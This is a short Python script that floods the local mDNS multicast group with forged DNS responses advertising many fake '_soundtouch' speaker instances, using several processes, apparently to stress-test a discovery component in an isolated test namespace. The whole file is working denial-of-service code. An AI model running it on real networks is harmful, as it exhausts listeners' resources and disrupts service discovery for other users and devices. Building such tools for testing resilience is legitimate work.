"""Floods the mDNS group with responses about the speakers' service, as fast as it can.

usage: flood.py BIND_IP [PROCESSES]
Runs until terminated; prints "flooding" once every sender has started. Each packet names new
instances, so every one costs a listener or browse a parse. Meant for a test namespace only.
"""

import ctypes
import multiprocessing
import signal
import socket
import struct
import sys
import time


def packet(serial):
    service = b"".join(bytes([len(label)]) + label for label in (b"_soundtouch", b"_tcp", b"local"))
    body = bytearray()
    answers = 0
    while 12 + len(body) < 1400:
        body += service + b"\x00" if answers == 0 else b"\xc0\x0c"
        instance = f"Flood{serial}-{answers}".encode()
        rdata = bytes([len(instance)]) + instance + b"\xc0\x0c"
        body += struct.pack("!HHIH", 12, 1, 120, len(rdata)) + rdata
        answers += 1
    return struct.pack("!HHHHHH", 0, 0x8400, 0, answers, 0, 0) + bytes(body)


def send(bind_ip, first):
    # Ends with its parent, however the parent ends.
    ctypes.CDLL("libc.so.6").prctl(1, signal.SIGKILL)  # PR_SET_PDEATHSIG
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(bind_ip))
    packets = [packet(first + i) for i in range(64)]
    while True:
        for p in packets:
            try:
                s.sendto(p, ("224.0.0.251", 5353))
            except OSError:
                time.sleep(0.001)


def main():
    bind_ip = sys.argv[1]
    count = int(sys.argv[2]) if len(sys.argv) > 2 else 2
    senders = [multiprocessing.Process(target=send, args=(bind_ip, i * 1000), daemon=True)
               for i in range(count)]
    for p in senders:
        p.start()
    print("flooding", flush=True)
    signal.sigwait({signal.SIGTERM, signal.SIGINT})
    for p in senders:
        p.kill()


if __name__ == "__main__":
    signal.pthread_sigmask(signal.SIG_BLOCK, {signal.SIGTERM, signal.SIGINT})
    main()
